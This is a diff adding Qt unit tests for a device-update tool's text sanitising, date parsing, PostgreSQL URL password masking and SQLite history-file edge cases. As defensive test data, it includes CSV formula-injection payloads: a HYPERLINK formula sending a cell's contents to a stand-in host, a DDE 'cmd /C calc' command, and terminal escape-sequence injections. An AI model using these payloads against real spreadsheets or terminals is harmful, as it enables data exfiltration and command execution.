@@ -6,13 +6,19 @@
 #include "imagefile.h"
 #include "tracespool.h"
 #include "updatehistory.h"
+#include "historyreport.h"
+#include "postgresurl.h"
+#include "safetext.h"
 
+#include "csvreader.h"
 #include "postgresserver.h"
 
 #include <QBuffer>
 #include <QMetaMethod>
 #include <QRandomGenerator>
 #include <QSettings>
+#include <QSqlDatabase>
+#include <QSqlQuery>
 #include <QElapsedTimer>
 #include <QtTest>
 
@@ -20,7 +26,9 @@
 #include <fcntl.h>
 #include <unistd.h>
 
+#include <atomic>
 #include <memory>
+#include <thread>
 
 namespace {
 
@@ -58,6 +66,14 @@ private slots:
     void traceSpoolBound();
     void historyComesBack_data();
     void historyComesBack();
+    void deviceTextIsData_data();
+    void deviceTextIsData();
+    void sinceTakesDateAndTime_data();
+    void sinceTakesDateAndTime();
+    void serverUrlKeepsItsSecrets_data();
+    void serverUrlKeepsItsSecrets();
+    void historyFileOddities_data();
+    void historyFileOddities();
 
 private:
     QTemporaryDir m_cache;
@@ -360,6 +376,281 @@ void CommonTest::historyComesBack()
         kept << row.serialNumber;
     QCOMPARE(kept, server ? QStringList({ "after a restart", "back", "first" }) : QStringList({ "back" }));
     QCOMPARE(written, kept.size());
+}
+
+// What a device sends (a serial number, an identification answer) stays one
+// value on one line on a terminal, and text in a spreadsheet, and comes
+// back whole from the CSV.
+void CommonTest::deviceTextIsData_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("terminal");
+    QTest::newRow("formula") << "=HYPERLINK(\"http://x/?\"&A1,\"click\")" << "=HYPERLINK(\"http://x/?\"&A1,\"click\")";
+    QTest::newRow("command") << "+cmd|' /C calc'!A0" << "+cmd|' /C calc'!A0";
+    QTest::newRow("sum") << "@SUM(1+1)" << "@SUM(1+1)";
+    QTest::newRow("minus") << "-2+3" << "-2+3";
+    QTest::newRow("tab first") << "\t=1" << "\t=1";
+    QTest::newRow("carriage return first") << "\r=1" << "\\r=1";
+    QTest::newRow("a line of its own") << "04E2\nUpdated 1-3" << "04E2\\nUpdated 1-3";
+    QTest::newRow("escape and bell") << "04E2\x1b]0;title\x07\x1b[31m" << "04E2\\x1b]0;title\\x07\\x1b[31m";
+    QTest::newRow("DEL and C1") << QString::fromUtf8("a\x7f\xc2\x9b""1m") << "a\\x7f\\u009b1m";
+    QTest::newRow("apostrophe first") << "'=1" << "'=1";
+    QTest::newRow("plain") << "04E2B9C1" << "04E2B9C1";
+    QTest::newRow("5000 characters") << QString(5000, QLatin1Char('=')) << QString(5000, QLatin1Char('='));
+}
+
+void CommonTest::deviceTextIsData()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, terminal);
+    QCOMPARE(SafeText::forTerminal(text), terminal);
+    // The CSV of one row that holds it in two columns, read back by an
+    // RFC 4180 reader: no cell a spreadsheet would evaluate, and each is
+    // the value once the one leading ' is taken off.
+    UpdateHistory::Entry row;
+    row.serialNumber = text;
+    row.message = QStringLiteral("Updated ") + text;
+    row.outcome = QStringLiteral("updated");
+    const QList<QStringList> records = CsvReader::parse(QString::fromUtf8(HistoryReport::csv({ row })));
+    QCOMPARE(records.size(), 2);
+    const QStringList fields = records.at(1);
+    QCOMPARE(fields.size(), records.at(0).size());
+    for (const QString &field : fields)
+        QVERIFY2(field.isEmpty() || !QStringLiteral("=+-@\t\r").contains(field.at(0)), qPrintable(field));
+    QCOMPARE(CsvReader::shownValue(fields.at(records.at(0).indexOf(QStringLiteral("serialNumber")))), text);
+    QCOMPARE(CsvReader::shownValue(fields.at(records.at(0).indexOf(QStringLiteral("message")))), row.message);
+}
+
+// --since: a date from its midnight, or a date and time, in local time
+// unless a zone is given; anything else refused, never cut short.
+void CommonTest::sinceTakesDateAndTime_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QDateTime>("since");
+    const QDate day(2026, 12, 9);
+    QTest::newRow("date") << "2026-12-09" << QDateTime(day, QTime(0, 0), Qt::LocalTime);
+    QTest::newRow("date and time") << "2026-12-09T23:59:59" << QDateTime(day, QTime(23, 59, 59), Qt::LocalTime);
+    QTest::newRow("blank for the T, minutes") << "2026-12-09 23:59" << QDateTime(day, QTime(23, 59), Qt::LocalTime);
+    QTest::newRow("UTC") << "2026-12-09T23:59:59Z" << QDateTime(day, QTime(23, 59, 59), Qt::UTC);
+    QTest::newRow("offset") << "2026-12-09T23:59:59+01:00"
+                            << QDateTime(day, QTime(23, 59, 59), Qt::OffsetFromUTC, 3600);
+    QTest::newRow("fraction") << "2026-12-09T23:59:59.250-0530"
+                              << QDateTime(day, QTime(23, 59, 59, 250), Qt::OffsetFromUTC, -(5 * 3600 + 1800));
+    for (const char *wrong : { "2026-12-09x", "2026-12-09T25:00", "2026-13-01", "2026-12-09T23:59:59+25:00",
+                               "yesterday", "" })
+        QTest::addRow("refused: %s", wrong) << wrong << QDateTime();
+}
+
+void CommonTest::sinceTakesDateAndTime()
+{
+    QFETCH(QString, text);
+    QFETCH(QDateTime, since);
+    const QDateTime parsed = HistoryReport::parseSince(text);
+    QCOMPARE(parsed.isValid(), since.isValid());
+    if (since.isValid())
+        QCOMPARE(parsed.toUTC(), since.toUTC());
+}
+
+// The server's URL as the settings give it: its password never shown, in
+// any form; every connection parameter passed on; a wrong one refused by
+// name.
+void CommonTest::serverUrlKeepsItsSecrets_data()
+{
+    QTest::addColumn<QString>("url");
+    QTest::addColumn<QString>("shown");
+    QTest::addColumn<QString>("password");
+    QTest::addColumn<QString>("options");           // beyond the defaults; or the problem
+    QTest::newRow("password with # and ?") << "postgresql://ordane:p#s?s@host:5433/db"
+                                           << "postgresql://ordane:****@host:5433/db" << "p#s?s" << "";
+    QTest::newRow("password with @, encoded /") << "postgresql://ordane:p@ss%2Fw@host/db"
+                                                << "postgresql://ordane:****@host/db" << "p@ss/w" << "";
+    QTest::newRow("password as a parameter")
+        << "postgresql://ordane@host/db?password=s3cret&sslmode=verify-full&sslrootcert=/etc/ca%20root.pem"
+        << "postgresql://ordane:****@host/db?sslmode=verify-full&sslrootcert=/etc/ca root.pem" << "s3cret"
+        << "sslmode='verify-full';sslrootcert='/etc/ca root.pem'";
+    QTest::newRow("connect_timeout and application_name win")
+        << "postgres://h/db?connect_timeout=10&application_name=line%27s%20station" << "postgres://h/db?connect_timeout=10&application_name=line's station"
+        << "" << "connect_timeout='10';application_name='line\\'s station'";
+    QTest::newRow("socket folder") << "postgresql://postgres@/postgres?host=/run/pg"
+                                   << "postgresql://postgres@/run/pg/postgres" << "" << "";
+    QTest::newRow("unknown parameter") << "postgresql://u:s3cret@h/db?sslmod=require"
+                                       << "postgresql://u:****@h/db" << "s3cret"
+                                       << "problem: the URL's parameter \"sslmod\" is not one of PostgreSQL's";
+    // A password cut by the settings file's comment rule leaves "u:p".
+    QTest::newRow("cut at a ;") << "postgresql://u:p" << "postgresql://u/" << ""
+                                << "problem: the URL's port is not a number";
+    QTest::newRow("not PostgreSQL") << "mysql://u:s3cret@h/db" << "postgresql://…" << "" << "problem: the URL is not";
+}
+
+void CommonTest::serverUrlKeepsItsSecrets()
+{
+    QFETCH(QString, url);
+    QFETCH(QString, shown);
+    QFETCH(QString, password);
+    QFETCH(QString, options);
+    const PostgresUrl parsed = PostgresUrl::parse(url);
+    QCOMPARE(parsed.shown(), shown);
+    if (options.startsWith(QLatin1String("problem: "))) {
+        QVERIFY2(parsed.problem().startsWith(options.mid(9)), qPrintable(parsed.problem()));
+        return;
+    }
+    QCOMPARE(parsed.problem(), QString());
+    QCOMPARE(parsed.password(), password);
+    QCOMPARE(parsed.connectOptions(QStringLiteral("keepalives=1")),
+             QStringLiteral("keepalives=1") + (options.isEmpty() ? QString() : QLatin1Char(';') + options));
+}
+
+// What may stand where the history file belongs, and rows that outlive
+// their process: a link is never followed, a damaged file is set aside, and
+// a process id given again is not taken for the update's own.
+void CommonTest::historyFileOddities_data()
+{
+    QTest::addColumn<QString>("scenario");
+    QTest::newRow("dangling link") << "dangling";
+    QTest::newRow("link to another database") << "link";
+    QTest::newRow("damaged pages") << "damaged";
+    QTest::newRow("process id given again") << "reused";
+    QTest::newRow("wildcards in a device's name") << "wildcards";
+    QTest::newRow("another process making the file") << "making";
+}
+
+void CommonTest::historyFileOddities()
+{
+    QFETCH(QString, scenario);
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    qputenv("XDG_DATA_HOME", QFile::encodeName(dir.path()));
+    const QString settings = dir.filePath(QStringLiteral("none.ini"));
+    const QString file = UpdateHistory::defaultFile();
+    const QString target = dir.filePath(QStringLiteral("elsewhere.sqlite"));
+    QVERIFY(QDir().mkpath(QFileInfo(file).path()));
+    const auto add = [&settings](const QString &serialNumber, const QString &place) {
+        UpdateHistory history(QStringLiteral("test"), QStringLiteral("1"), settings);
+        UpdateHistory::Entry entry;
+        entry.serialNumber = serialNumber;
+        entry.place = place;
+        entry.outcome = QStringLiteral("updated");
+        const bool kept = history.begin(&entry) && history.finish(entry);
+        return kept ? history.problem() : QStringLiteral("lost: ") + history.problem();
+    };
+    if (scenario == QLatin1String("dangling"))
+        QVERIFY(QFile::link(target, file));
+    if (scenario == QLatin1String("link")) {
+        {
+            qputenv("XDG_DATA_HOME", QFile::encodeName(dir.filePath(QStringLiteral("other"))));
+            QCOMPARE(add(QStringLiteral("other's"), QString()), QString());
+            qputenv("XDG_DATA_HOME", QFile::encodeName(dir.path()));
+        }
+        QVERIFY(QFile::rename(dir.filePath(QStringLiteral("other/Ordane/history.sqlite")), target));
+        QVERIFY(QFile::link(target, file));
+    }
+    if (scenario == QLatin1String("damaged")) {
+        for (int i = 0; i < 30; ++i)
+            QCOMPARE(add(QStringLiteral("old %1").arg(i), QString()), QString());
+        // Copied into the file, then its table's pages overwritten.
+        {
+            UpdateHistory history(QStringLiteral("test"), QStringLiteral("1"), settings);
+            QVector<UpdateHistory::Entry> rows;
+            QVERIFY(history.read(UpdateHistory::Filter(), &rows));
+        }
+        QFile damaged(file);
+        QVERIFY(damaged.open(QIODevice::ReadWrite) && damaged.size() >= 4 * 4096);
+        damaged.seek(2 * 4096);
+        damaged.write(QByteArray(2 * 4096, '\xff'));
+        damaged.close();
+        QFile::remove(file + QStringLiteral("-wal"));
+        QFile::remove(file + QStringLiteral("-shm"));
+    }
+
+    if (scenario == QLatin1String("making")) {
+        // Another process has just made the file and writes into it, in
+        // the journal mode a new file has, for half a second: SQLite
+        // answers "locked" at once to an attempt to change that mode, with
+        // no busy wait. The update's row is kept all the same.
+        std::atomic<int> state { 0 };
+        std::thread holder([&file, &state] {
+            {
+                QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("holder"));
+                db.setDatabaseName(file);
+                QSqlQuery query(db);
+                state = db.open() && query.exec(QStringLiteral("BEGIN IMMEDIATE"))
+                        && query.exec(QStringLiteral("CREATE TABLE other (a)")) ? 1 : -1;
+                QThread::msleep(500);
+                query.exec(QStringLiteral("COMMIT"));
+                db.close();
+            }
+            QSqlDatabase::removeDatabase(QStringLiteral("holder"));
+        });
+        QTRY_VERIFY(state != 0);
+        const QString said = add(QStringLiteral("kept"), QString());
+        holder.join();
+        QCOMPARE(int(state), 1);
+        QCOMPARE(said, QString());
+        return;
+    }
+    if (scenario == QLatin1String("reused")) {
+        // A row left by a process that died, whose id this test's own
+        // process now has: interrupted, not running. The test's own row,
+        // with its own start time, is running.
+        UpdateHistory history(QStringLiteral("test"), QStringLiteral("1"), settings);
+        UpdateHistory::Entry mine;
+        QVERIFY(history.begin(&mine));
+        QVERIFY(mine.pidStart > 0);
+        {
+            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("raw"));
+            db.setDatabaseName(file);
+            QVERIFY(db.open());
+            QSqlQuery query(db);
+            QVERIFY(query.exec(QStringLiteral("INSERT INTO updates (started, program, version, outcome, host, pid, "
+                                              "pid_start) SELECT started, program, version, outcome, host, pid, "
+                                              "pid_start - 1 FROM updates")));
+        }
+        QSqlDatabase::removeDatabase(QStringLiteral("raw"));
+        QVector<UpdateHistory::Entry> rows;
+        QVERIFY(history.read(UpdateHistory::Filter(), &rows));
+        QStringList outcomes;
+        for (const UpdateHistory::Entry &row : qAsConst(rows))
+            outcomes << row.outcome + (row.id == mine.id ? QStringLiteral(" (mine)") : QString());
+        outcomes.sort();
+        QCOMPARE(outcomes, QStringList({ "interrupted", "running (mine)" }));
+        return;
+    }
+    if (scenario == QLatin1String("wildcards")) {
+        QCOMPARE(add(QStringLiteral("04E2_1"), QStringLiteral("127.0.0.15:10102")), QString());
+        QCOMPARE(add(QStringLiteral("04E2%1"), QStringLiteral("127.0.0._:1")), QString());
+        UpdateHistory history(QStringLiteral("test"), QStringLiteral("1"), settings);
+        for (const char *name : { "127.0.0._", "04E2%1", "%", "_", "127.0.0.1%", "!" }) {
+            UpdateHistory::Filter filter;
+            filter.device = QString::fromLatin1(name);
+            QVector<UpdateHistory::Entry> rows;
+            QVERIFY(history.read(filter, &rows));
+            QCOMPARE(rows.size(), QByteArray(name) == "127.0.0._" || QByteArray(name) == "04E2%1" ? 1 : 0);
+        }
+        return;
+    }
+
+    const QString said = add(QStringLiteral("new"), QString());
+    QVERIFY2(said.startsWith(QStringLiteral("The update history %1 was ").arg(file)), qPrintable(said));
+    QVERIFY2(said.contains(QStringLiteral("it was set aside as %1.").arg(file)), qPrintable(said));
+    // A new file here, the user's alone, and its journals too; nothing made
+    // or changed where a link pointed.
+    QVERIFY(!QFileInfo(file).isSymLink());
+    for (const QString &made : { file, file + QStringLiteral("-wal"), file + QStringLiteral("-shm") }) {
+        struct stat status;
+        QVERIFY(::lstat(QFile::encodeName(made).constData(), &status) == 0);
+        QCOMPARE(int(status.st_mode & 0777), 0600);
+    }
+    QCOMPARE(QFile::exists(target), scenario == QLatin1String("link"));
+    UpdateHistory history(QStringLiteral("test"), QStringLiteral("1"), settings);
+    QVector<UpdateHistory::Entry> rows;
+    QVERIFY(history.read(UpdateHistory::Filter(), &rows));
+    QCOMPARE(rows.size(), 1);
+    QCOMPARE(rows.first().serialNumber, QStringLiteral("new"));
+    // Said once: the next update has nothing to say.
+    QCOMPARE(add(QStringLiteral("next"), QString()), QString());
+    const QStringList aside = QDir(QFileInfo(file).path()).entryList({ QStringLiteral("history.sqlite.*-*") },
+                                                                   QDir::Files | QDir::System);
+    QCOMPARE(aside.size(), 1);
 }
 
 QTEST_GUILESS_MAIN(CommonTest)
